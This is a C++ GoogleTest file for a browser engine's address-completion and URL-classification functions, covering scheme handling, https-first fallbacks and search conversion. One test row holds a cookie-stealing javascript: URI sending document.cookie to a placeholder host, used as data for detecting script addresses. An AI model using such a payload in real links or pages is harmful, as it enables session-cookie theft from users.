#include <gtest/gtest.h>

#include "engine/address.h"

namespace {

struct Case {
  const char* typed;
  const char* uri;
  const char* fallback;
};

// clang-format off
const Case kCases[] = {
    // Texts with a scheme load as they are.
    {"http://example.org/a", "http://example.org/a", ""},
    {"https://example.org", "https://example.org", ""},
    {"HTTPS://Example.org", "HTTPS://Example.org", ""},
    {"file:///etc/hostname", "file:///etc/hostname", ""},
    {"about:blank", "about:blank", ""},
    {"data:text/html,<p>hola</p>", "data:text/html,<p>hola</p>", ""},
    {"mailto:alguien@example.org", "mailto:alguien@example.org", ""},
    // Host names go secure first.
    {"example.org", "https://example.org", "http://example.org"},
    {"www.example.org/a?b", "https://www.example.org/a?b", "http://www.example.org/a?b"},
    {"example.org:8080/x", "https://example.org:8080/x", "http://example.org:8080/x"},
    {"www.google.com", "https://www.google.com", "http://www.google.com"},
    // Local and IP hosts load over http.
    {"localhost", "http://localhost", ""},
    {"localhost:8080/a.html", "http://localhost:8080/a.html", ""},
    {"127.0.0.1", "http://127.0.0.1", ""},
    {"127.0.0.1:8080/a.html", "http://127.0.0.1:8080/a.html", ""},
    {"[::1]:8080/", "http://[::1]:8080/", ""},
    {"192.168.1.300.example", "https://192.168.1.300.example", "http://192.168.1.300.example"},
    // What cannot be an address becomes a search.
    {"gatos", "https://www.google.com/search?q=gatos", ""},
    {"gatos y perros", "https://www.google.com/search?q=gatos%20y%20perros", ""},
    {"¿qué?", "https://www.google.com/search?q=%C2%BFqu%C3%A9%3F", ""},
    {"a&b=c#d", "https://www.google.com/search?q=a%26b%3Dc%23d", ""},
    {"example.org/a b", "https://www.google.com/search?q=example.org%2Fa%20b", ""},
    {"línea\nnueva", "https://www.google.com/search?q=l%C3%ADnea%0Anueva", ""},
    // Nothing typed: nothing that can load.
    {"", "", ""},
};
// clang-format on

class CompleteAddress : public testing::TestWithParam<Case> {};

TEST_P(CompleteAddress, GivesTheAddressToLoad) {
  const auto& c = GetParam();
  EXPECT_EQ(engine::complete_address(c.typed), (engine::CompletedAddress{c.uri, c.fallback}));
}

INSTANTIATE_TEST_SUITE_P(Typed, CompleteAddress, testing::ValuesIn(kCases));

TEST(CompleteAddressInput, AnyBytesOfAnyLengthGiveAnAnswer) {
  std::string long_text(1 << 20, 'a');
  EXPECT_EQ(engine::complete_address(long_text).uri, "https://www.google.com/search?q=" + long_text);
  std::string controls = "\x01\x02\x7f\u200f";
  EXPECT_TRUE(engine::complete_address(controls).uri.starts_with("https://www.google.com/search?q=%01%02%7F"));
}

struct Kinds {
  const char* uri;
  bool web;
  bool script;
};

// clang-format off
const Kinds kKinds[] = {
    {"http://example.org/", true, false},
    {"HTTPS://example.org/", true, false},
    {"javascript:fetch('http://x/'+document.cookie)", false, true},
    {"JavaScript:alert(1)", false, true},
    {"file:///etc/hostname", false, false},
    {"data:text/html,<p>hola</p>", false, false},
    {"about:blank", false, false},
    {"httpx://example.org/", false, false},
    {"example.org", false, false},
    {"", false, false},
};
// clang-format on

class AddressKind : public testing::TestWithParam<Kinds> {};

TEST_P(AddressKind, TellsWebAddressesAndScriptsApart) {
  EXPECT_EQ(engine::is_web_address(GetParam().uri), GetParam().web);
  EXPECT_EQ(engine::is_script_address(GetParam().uri), GetParam().script);
}

INSTANTIATE_TEST_SUITE_P(Addresses, AddressKind, testing::ValuesIn(kKinds));

}  // namespace
